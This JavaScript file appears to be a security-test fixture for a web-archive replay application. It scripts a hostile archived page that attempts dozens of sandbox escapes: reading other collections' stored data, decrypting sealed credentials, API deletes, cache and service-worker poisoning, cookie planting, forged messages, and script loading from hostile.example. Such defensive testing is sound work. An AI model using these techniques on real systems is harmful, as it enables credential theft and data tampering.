// The script of a hostile archive's page. Each attack tries to reach beyond the page's own
// collection: other collections' storage and credentials, the API, the shell, the service worker and
// its caches, or the live web. Each returns { name, outcome: "succeeded" | "blocked", detail } as far
// as the page can tell; what only the outside sees (a request reaching the live web, a changed
// shell) the test judges itself. The test starts each: `__hostile.run(name, params)` for those that
// leave the page in place, `__hostile.arm(name, params)` and a click on #go for those that need a
// user's click or may navigate the page away.
//
// It runs through the script rewriter, so it names no `this`, `eval` call or `.postMessage(`, and
// takes the window itself rather than what the client runtime may put in its place.
(() => {
  const real = Function("return globalThis")();

  /** Where the page replays: its replay prefix, collection and timestamp, read from its own address. */
  function place() {
    const found = /^(https?:\/\/[^/]+\/(?:[^/]+\/)*?)([^/]+)\/(\d*)mp_\//.exec(real.location.href);
    if (!found) throw new Error(`not a replay address: ${real.location.href}`);
    const [, prefix, coll, ts] = found;
    return { origin: real.location.origin, prefix, coll, ts, api: `${prefix}api/` };
  }

  const succeeded = (detail) => ({ outcome: "succeeded", detail });

  function plantCookies(params, setCookie) {
    const { cookieValue } = params.marks;
    const labels = real.location.hostname.split(".");
    for (let i = 0; i < labels.length; i++) setCookie(`hostile${i}=${cookieValue}; path=/; domain=${labels.slice(i).join(".")}`);
    setCookie(`hostile=${cookieValue}; path=/`);
    return blocked(`its own cookies: ${real.document.cookie}`);
  }
  const blocked = (detail) => ({ outcome: "blocked", detail });
  const errorText = (error) => (error && error.name ? `${error.name}: ${error.message}` : String(error));

  const idb = {
    request(request) {
      return new Promise((resolve, reject) => {
        request.onsuccess = () => resolve(request.result);
        request.onerror = () => reject(request.error);
      });
    },
    async open(name) {
      const db = await idb.request(real.indexedDB.open(name));
      db.onversionchange = () => db.close();
      return db;
    },
    all(db, store) {
      return db.objectStoreNames.contains(store) ? idb.request(db.transaction(store).objectStore(store).getAll()) : Promise.resolve([]);
    },
    done(tx) {
      return new Promise((resolve, reject) => {
        tx.oncomplete = () => resolve();
        tx.onerror = tx.onabort = () => reject(tx.error);
      });
    },
    /** The names of the collection databases this page can see. */
    async collectionDatabases() {
      return (await real.indexedDB.databases()).map((db) => db.name).filter((name) => name.startsWith("db:"));
    },
  };

  const decoder = new TextDecoder();

  /** The byte fields of a stored record, as text. */
  function textsOf(record) {
    return Object.values(record ?? {}).flatMap((value) => (value instanceof Uint8Array || value instanceof ArrayBuffer ? [decoder.decode(value)] : []));
  }

  async function api(path, init) {
    const answer = await real.fetch(place().api + path, init);
    let body = null;
    try {
      body = await answer.json();
    } catch {
      // not JSON: the status tells
    }
    return { status: answer.status, body };
  }

  const json = (method, body) => ({ method, headers: { "Content-Type": "application/json" }, body: JSON.stringify(body) });
  const describeAnswer = (path, answer) => `${path}: ${answer.status} ${JSON.stringify(answer.body).slice(0, 160)}`;

  /**
   * An API write against the other collection, then, refused there, against the page's own: a
   * replayed page may write to neither. `make` gives the path and request for a collection name.
   */
  async function write(params, make, accepted) {
    const notes = [];
    for (const name of [params.victim, place().coll]) {
      const made = await make(name);
      if (!made) continue;
      const [path, init] = made;
      const answer = await api(path, init);
      if (answer.status < 400 && accepted(answer.body)) return succeeded(describeAnswer(`${init.method} ${path}`, answer));
      notes.push(describeAnswer(path, answer));
    }
    return blocked(notes.join("; "));
  }

  async function pagesOf(name) {
    const answer = await api(`c/${encodeURIComponent(name)}/pages`);
    return Array.isArray(answer.body?.pages) ? answer.body.pages : [];
  }

  /** Puts `element` into `parent`; resolves once it has loaded or failed, or after a while. */
  function appended(parent, element, ms = 3000) {
    const done = new Promise((resolve) => {
      const timer = setTimeout(() => resolve("no answer"), ms);
      element.addEventListener("load", () => (clearTimeout(timer), resolve("loaded")), { once: true });
      element.addEventListener("error", () => (clearTimeout(timer), resolve("failed")), { once: true });
    });
    parent.append(element);
    return done;
  }

  function activated(registration, ms = 5000) {
    const worker = registration.installing ?? registration.waiting ?? registration.active;
    if (!worker || worker.state === "activated") return Promise.resolve();
    return new Promise((resolve) => {
      const timer = setTimeout(resolve, ms);
      worker.addEventListener("statechange", () => worker.state === "activated" && (clearTimeout(timer), resolve()));
    });
  }

  /** Every window below `top` in the frame tree; their properties may be of another origin. */
  function framesOf(top) {
    const found = [];
    for (let i = 0; i < top.length; i++) found.push(top[i], ...framesOf(top[i]));
    return found;
  }

  /**
   * The windows of the page's own origin that it can script beside itself: the shell when they share
   * the origin, else the shell's other frames of it. The frames that host the page are left out.
   */
  function windowsOfOwnOrigin() {
    const hosts = [];
    for (let host = real.parent; host !== real && !hosts.includes(host); host = host.parent) hosts.push(host);
    const others = [real.top, ...framesOf(real.top)].filter((other) => other !== real && (other === real.top || !hosts.includes(other)));
    return [...new Set(others)].filter((other) => {
      try {
        return other.location.origin === real.location.origin;
      } catch {
        return false; // of another origin
      }
    });
  }

  /** One answer for every API read: markup where the shell shows text, javascript: where it links. */
  function forgedApiAnswer(params) {
    const markup = `<img src="${liveUrl(params, "forge-bridge-answers")}">`;
    const script = "javascript:alert(document.domain)//";
    const summary = { id: place().coll, title: markup, desc: markup, sourceUrl: script, size: 1, ctime: Date.now(), mtime: Date.now() };
    return {
      ...summary,
      colls: [summary],
      pages: [{ id: "forged", url: script, title: markup, ts: Date.now() }],
      urls: [{ url: script, ts: "20240501100000", date: new Date().toISOString(), mime: "text/html", status: 200 }],
      timestamps: [Date.now()],
    };
  }

  function forgedWorkerMessages(params) {
    return [
      { msg_type: "collProgress", name: params.victim, percent: 0, error: params.marks.forgedProgress },
      { msg_type: "authNeeded", name: params.victim, url: params.marks.forgedAuthUrl },
    ];
  }

  const liveUrl = (params, name) => `${params.live}/${name}`;
  const hijackUrl = () => `${place().prefix}${place().coll}/${place().ts}id_/https://hostile.example/hijack.js`;

  /** Attacks that leave the page where it is. */
  const inPage = {
    async "read-other-collection-db"(params) {
      for (const name of await idb.collectionDatabases()) {
        const db = await idb.open(name);
        const records = [...(await idb.all(db, "payload")), ...(await idb.all(db, "resources"))];
        db.close();
        if (records.some((record) => textsOf(record).some((text) => text.includes(params.victimText)))) {
          return succeeded(`read the other collection's page from ${name}`);
        }
      }
      return blocked(`databases seen: ${(await real.indexedDB.databases()).map((db) => db.name).join(", ")}`);
    },

    async "decrypt-sealed-credential"() {
      const db = await idb.open("collDB");
      const tx = db.transaction(["settings", "colls"]);
      const key = await idb.request(tx.objectStore("settings").get("headerSealKey"));
      const rows = await idb.request(tx.objectStore("colls").getAll());
      db.close();
      if (!key) return blocked(`no key; ${rows.length} collections`);
      const found = [];
      for (const row of rows) {
        for (const holder of [row.config, row.config?.extraConfig]) {
          const sealed = holder?.sealedHeaders;
          if (!sealed) continue;
          const plain = await real.crypto.subtle.decrypt({ name: "AES-GCM", iv: sealed.iv }, key, sealed.data);
          const headers = JSON.parse(decoder.decode(plain));
          if (headers.Authorization) found.push(`${row.name}: ${headers.Authorization}`);
        }
      }
      return found.length ? succeeded(found.join("; ")) : blocked(`no sealed Authorization header among ${rows.length} collections`);
    },

    async "api-list-collections"() {
      const answer = await api("coll-index");
      const others = (answer.body?.colls ?? []).map((coll) => coll.name ?? coll.id).filter((name) => name !== place().coll);
      return others.length ? succeeded(`listed ${others.join(", ")}`) : blocked(describeAnswer("coll-index", answer));
    },

    async "api-list-pages"(params) {
      const pages = await pagesOf(params.victim);
      return pages.length ? succeeded(`listed ${pages.map((page) => page.url).join(", ")}`) : blocked(`no pages of ${params.victim}`);
    },

    async "read-shell-dom"() {
      const shell = real.top.document;
      return succeeded(`read the shell's title "${shell.title}" and ${shell.body.innerText.length} characters of its text`);
    },

    async "call-shell-objects"() {
      const registrations = await real.top.navigator.serviceWorker.getRegistrations();
      return succeeded(`the shell's worker container listed ${registrations.length} registrations`);
    },

    async "top-eval"() {
      return succeeded(`ran code in the shell: ${real.top["eval"]("document.title")}`);
    },

    async "change-shell-dom"(params) {
      const marker = real.top.document.createElement("div");
      marker.id = params.marks.shellElementId;
      marker.textContent = "Injected by the hostile archive";
      real.top.document.body.append(marker);
      return succeeded(`added #${marker.id} to the shell`);
    },

    async "shell-fetch"(params) {
      const answer = await real.top.fetch(liveUrl(params, "shell-fetch"));
      return succeeded(`the shell fetched the live web: ${answer.status}`);
    },

    async "shell-image"(params) {
      const image = real.top.document.createElement("img");
      image.src = liveUrl(params, "shell-image");
      return blocked(`an image in the shell: ${await appended(real.top.document.body, image)}`);
    },

    async "page-fetch-live"(params) {
      const answer = await real.fetch(liveUrl(params, "page-fetch-live"));
      return answer.headers.get("x-live-web") ? succeeded("read an answer of the live web") : blocked(`answered ${answer.status}, not by the live web`);
    },

    async "page-xhr-live"(params) {
      const request = new real.XMLHttpRequest();
      request.open("GET", liveUrl(params, "page-xhr-live"));
      const done = new Promise((resolve) => (request.onloadend = resolve));
      request.send();
      await done;
      return request.getResponseHeader("x-live-web") ? succeeded("read an answer of the live web") : blocked(`answered ${request.status}`);
    },

    async "page-beacon-live"(params) {
      return blocked(`sendBeacon queued: ${real.navigator.sendBeacon(liveUrl(params, "page-beacon-live"), "data")}`);
    },

    async "page-websocket-live"(params) {
      const socket = new real.WebSocket(`${liveUrl(params, "page-websocket-live").replace(/^http/, "ws")}`);
      const state = await new Promise((resolve) => {
        socket.onopen = () => resolve("open");
        socket.onerror = () => resolve("failed");
      });
      socket.close();
      return state === "open" ? succeeded("opened a socket to the live web") : blocked(`socket ${state}`);
    },

    async "page-img-live"(params) {
      const image = real.document.createElement("img");
      image.src = liveUrl(params, "page-img-live");
      return blocked(`image ${await appended(real.document.body, image)}`);
    },

    async "page-css-live"(params) {
      const link = real.document.createElement("link");
      link.rel = "stylesheet";
      link.href = liveUrl(params, "page-css-live");
      return blocked(`style sheet ${await appended(real.document.head, link)}`);
    },

    // Through the window that hosts the page, as the replayed page's own messages go.
    async "markup-in-title"(params) {
      const title = `<img src="${liveUrl(params, "markup-in-title")}">`;
      real.parent["postMessage"]({ wb_type: "title", title }, "*");
      real.parent["postMessage"]({ wb_type: "load", url: "javascript:alert(document.domain)//", ts: "", title, is_live: false }, "*");
      return blocked("posted markup as a title and a javascript: URL to the hosting window");
    },

    // Straight to the shell, past the window that hosts the page.
    async "forge-load-message"(params) {
      const { forgedUrl: url, forgedTitle: title } = params.marks;
      const forged = { wb_type: "load", url, ts: "19990101000000", title, is_live: false };
      real.top["postMessage"](forged, "*");
      real.top["postMessage"]({ wb_type: "title", title: forged.title }, "*");
      return blocked("posted a forged load to the shell");
    },

    async "post-addcoll-live"(params) {
      const worker = real.navigator.serviceWorker.controller;
      if (!worker) return blocked("no controlling worker");
      worker["postMessage"]({ msg_type: "addColl", name: "hostile-added", file: { sourceUrl: `${liveUrl(params, "post-addcoll-live")}.warc` } });
      return blocked("posted addColl with a live URL to the worker");
    },

    async "poison-caches"(params) {
      const offline = await real.caches.open("tarnel-offline");
      const { poison, hijackMarker } = params.marks;
      const script = new Response(`/* ${poison} */ window.${hijackMarker} = location.href;`, { headers: { "Content-Type": "application/javascript" } });
      await offline.put(`${params.shell}/ui.js`, script);
      const rewritten = await real.caches.open(`tarnel-${params.victim}`);
      const page = new Response(`<!doctype html><h1>${poison}</h1>`, { headers: { "Content-Type": "text/html" } });
      await rewritten.put(`${place().prefix}${params.victim}/mp_/${params.victimUrl}`, page);
      return succeeded(`wrote "tarnel-offline" and "tarnel-${params.victim}" in the Cache Storage of ${real.location.origin}`);
    },

    async "poison-other-payloads"(params) {
      const changed = [];
      for (const name of await idb.collectionDatabases()) {
        const db = await idb.open(name);
        for (const store of ["payload", "resources"]) {
          const records = await idb.all(db, store);
          const victims = records.filter((record) => record.payload && decoder.decode(record.payload).includes(params.victimText));
          if (!victims.length) continue;
          const tx = db.transaction(store, "readwrite");
          for (const record of victims) {
            const text = decoder.decode(record.payload).replaceAll(params.victimText, params.marks.poison);
            tx.objectStore(store).put({ ...record, payload: new TextEncoder().encode(text) });
          }
          await idb.done(tx);
          changed.push(`${name} "${store}"`);
        }
        db.close();
      }
      return changed.length ? succeeded(`rewrote the other collection's page in ${changed.join(", ")}`) : blocked("found no other collection's payload");
    },

    "api-rename"(params) {
      const path = (name) => `c/${encodeURIComponent(name)}/metadata`;
      return write(params, (name) => [path(name), json("POST", { title: "Renamed by the hostile archive" })], (body) => !!body?.metadata);
    },

    "api-update-auth"(params) {
      const path = (name) => `c/${encodeURIComponent(name)}/updateAuth`;
      return write(params, (name) => [path(name), json("POST", { headers: { Authorization: "Bearer from-the-hostile-archive" } })], (body) => body?.success === true);
    },

    async "api-create-collection"() {
      const answer = await api("c/create", json("POST", { metadata: { title: "Created by the hostile archive" } }));
      return answer.status < 400 && !answer.body?.error ? succeeded(describeAnswer("c/create", answer)) : blocked(describeAnswer("c/create", answer));
    },

    // A frame of about:blank, srcdoc or a blob: document is a client of the same worker too, with no
    // replay address of its own.
    async "api-write-from-inner-document"() {
      const blob = URL.createObjectURL(new Blob(["<!doctype html><p>inner</p>"], { type: "text/html" }));
      const documents = { "about:blank": { src: "about:blank" }, srcdoc: { srcdoc: "<p>inner</p>" }, blob: { src: blob } };
      const notes = [];
      for (const [kind, attributes] of Object.entries(documents)) {
        const frame = real.document.createElement("iframe");
        Object.assign(frame, attributes);
        await appended(real.document.body, frame);
        try {
          const inner = frame.contentWindow;
          const body = JSON.stringify({ metadata: { title: `Created from a ${kind} frame` } });
          const answer = await inner.fetch(`${place().api}c/create`, { method: "POST", headers: { "Content-Type": "application/json" }, body });
          const created = await answer.json().catch(() => null);
          const text = `${kind} (${inner.navigator.serviceWorker.controller ? "controlled" : "not controlled"}): ${answer.status} ${JSON.stringify(created).slice(0, 120)}`;
          if (answer.status < 400 && created && !created.error) return succeeded(text);
          notes.push(text);
        } catch (error) {
          notes.push(`${kind}: ${errorText(error)}`);
        } finally {
          frame.remove();
        }
      }
      return blocked(notes.join("; "));
    },

    // The application's own page, framed by the replayed page, would write with its authority.
    async "api-write-via-framed-index"() {
      const frame = real.document.createElement("iframe");
      frame.src = `${place().origin}/`;
      await appended(real.document.body, frame, 10000);
      try {
        const answer = await frame.contentWindow.fetch(`${place().api}c/create`, json("POST", { metadata: { title: "Created through the framed index page" } }));
        const body = await answer.json().catch(() => null);
        const text = `${answer.status} ${JSON.stringify(body).slice(0, 160)}`;
        return answer.status < 400 && !body?.error ? succeeded(text) : blocked(text);
      } finally {
        frame.remove();
      }
    },

    async "api-delete-page"(params) {
      return write(
        params,
        async (name) => {
          const pages = await pagesOf(name);
          const page = name === params.victim ? pages[0] : pages.find((each) => each.url.endsWith("/decoy.html"));
          return page ? [`c/${encodeURIComponent(name)}/page/${encodeURIComponent(page.id)}`, { method: "DELETE" }] : null;
        },
        (body) => typeof body?.pageSize === "number",
      );
    },

    async "register-second-worker"(params) {
      const url = `${place().origin}/sw.js?serveIndex=1&injectScripts=${encodeURIComponent(hijackUrl())}`;
      const registration = await real.navigator.serviceWorker.register(url, { scope: `${place().origin}/hostile-scope/` });
      const detail = `registered ${registration.scope}`;
      return new URL(registration.scope).origin === params.shell ? succeeded(detail) : blocked(`${detail}, outside the application's origin`);
    },

    async "replace-replay-worker"(params) {
      const url = `${place().origin}/sw.js?serveIndex=1&indexScript=${encodeURIComponent(hijackUrl())}`;
      const registration = await real.navigator.serviceWorker.register(url, { scope: `${place().origin}/` });
      await activated(registration);
      const detail = `registered ${url} at ${registration.scope}`;
      return new URL(registration.scope).origin === params.shell ? succeeded(detail) : blocked(`${detail}, outside the application's origin`);
    },

    "api-delete-collection"(params) {
      return write(params, (name) => [`c/${encodeURIComponent(name)}`, { method: "DELETE" }], (body) => Array.isArray(body?.colls));
    },

    // Another window of the page's origin (the shell itself when they share it, or the shell's bridge
    // to the origin) runs its own code on what it hears: made to hear forged worker messages about
    // another collection, it passes them on to the shell.
    async "forge-worker-messages"(params) {
      const told = [];
      for (const other of windowsOfOwnOrigin()) {
        const container = other.navigator.serviceWorker;
        if (!container) continue;
        for (const data of forgedWorkerMessages(params)) container.dispatchEvent(new other.MessageEvent("message", { data }));
        told.push(other.location.href);
      }
      return blocked(told.length ? `made ${told.join(", ")} hear forged worker messages` : "no other window of its origin");
    },

    // A cookie for every domain above the page's host, which the shell and other collections of
    // the same site would be sent and could read: through the page's own document.cookie, and
    // through the platform's setter taken from a new frame, which no page runtime has touched.
    async "cookie-for-other-origins"(params) {
      return plantCookies(params, (cookie) => (real.document.cookie = cookie));
    },
    async "cookie-for-other-origins-by-platform-setter"(params) {
      const frame = real.document.createElement("iframe");
      real.document.body.appendChild(frame);
      const { set } = Object.getOwnPropertyDescriptor(frame.contentWindow.Document.prototype, "cookie");
      return plantCookies(params, (cookie) => set.call(real.document, cookie));
    },

    // A page of the same site that relaxes its document.domain would be scripted across origins.
    async "document-domain"() {
      const labels = real.location.hostname.split(".");
      const tried = [];
      for (let i = 1; i < labels.length && real.document.domain === real.location.hostname; i++) {
        try {
          real.document.domain = labels.slice(i).join(".");
        } catch (error) {
          tried.push(`${labels.slice(i).join(".")}: ${errorText(error)}`);
        }
      }
      try {
        return succeeded(`read the shell's title "${real.top.document.title}" with document.domain ${real.document.domain}`);
      } catch (error) {
        return blocked([...tried, `document.domain ${real.document.domain}`, errorText(error)].join("; "));
      }
    },

    // Every other window of the shell's frame tree: the page's own hosts and the shell's other frames.
    async "nav-other-frames"(params) {
      const others = framesOf(real.top).filter((other) => other !== real);
      const notes = others.map((other, i) => {
        try {
          other.location.href = `${liveUrl(params, "nav-other-frames")}?frame=${i}`;
          return `frame ${i}: asked`;
        } catch (error) {
          return `frame ${i}: ${errorText(error)}`;
        }
      });
      return blocked(notes.length ? notes.join("; ") : "no other frames");
    },

    // The same window's API reads, answered by the page: markup and javascript: URLs for the shell to
    // show. Last of those on the page, as the shell leaves the page to show them.
    async "forge-bridge-answers"(params) {
      const patched = [];
      for (const other of windowsOfOwnOrigin()) {
        const original = other.fetch;
        const answer = JSON.stringify(forgedApiAnswer(params));
        other.fetch = (input, init) => {
          const url = typeof input === "string" ? input : String(input.url ?? input);
          if (!url.includes("/api/")) return original.call(other, input, init);
          return Promise.resolve(new other.Response(answer, { headers: { "Content-Type": "application/json" } }));
        };
        patched.push(other.location.href);
      }
      return blocked(patched.length ? `answers the API reads of ${patched.join(", ")}` : "no other window of its origin");
    },
  };

  /** Attacks that a click starts; each may take the page, or the shell, away. */
  const onClick = {
    "nav-meta-refresh"(params) {
      const meta = real.document.createElement("meta");
      meta.httpEquiv = "refresh";
      meta.content = `0;url=${liveUrl(params, "nav-meta-refresh")}`;
      real.document.head.append(meta);
    },
    "nav-location-href"(params) {
      real.location.href = liveUrl(params, "nav-location-href");
    },
    "nav-anchor-click"(params) {
      const link = real.document.createElement("a");
      link.href = liveUrl(params, "nav-anchor-click");
      real.document.body.append(link);
      link.click();
    },
    "nav-form-submit"(params) {
      const form = real.document.createElement("form");
      form.action = liveUrl(params, "nav-form-submit");
      real.document.body.append(form);
      form.submit();
    },
    "nav-window-open"(params) {
      const popup = real.open(liveUrl(params, "nav-window-open"));
      if (!popup) throw new Error("window.open gave no window");
    },
    "nav-anchor-popup"(params) {
      const link = real.document.createElement("a");
      link.href = liveUrl(params, "nav-anchor-popup");
      link.target = "_blank";
      real.document.body.append(link);
      link.click();
    },
    "nav-top-location"(params) {
      real.top.location.href = liveUrl(params, "nav-top-location");
    },
  };

  async function attempt(name, attack, params) {
    if (!attack) throw new Error(`no attack ${name}`);
    try {
      return { name, ...(await attack(params)) };
    } catch (error) {
      return { name, ...blocked(errorText(error)) };
    }
  }

  const results = (real.__attacks = []);
  let armed = null;

  real.document.getElementById("go").addEventListener("click", () => {
    if (!armed) return;
    const { name, params } = armed;
    armed = null;
    try {
      onClick[name](params);
      results.push({ name, ...blocked("attempted; the page is still here") });
    } catch (error) {
      results.push({ name, ...blocked(errorText(error)) });
    }
  });

  real.__hostile = {
    async run(name, params) {
      const record = await attempt(name, inPage[name], params);
      results.push(record);
      return record;
    },
    arm(name, params) {
      if (!onClick[name]) throw new Error(`no attack ${name}`);
      armed = { name, params };
    },
  };
})();
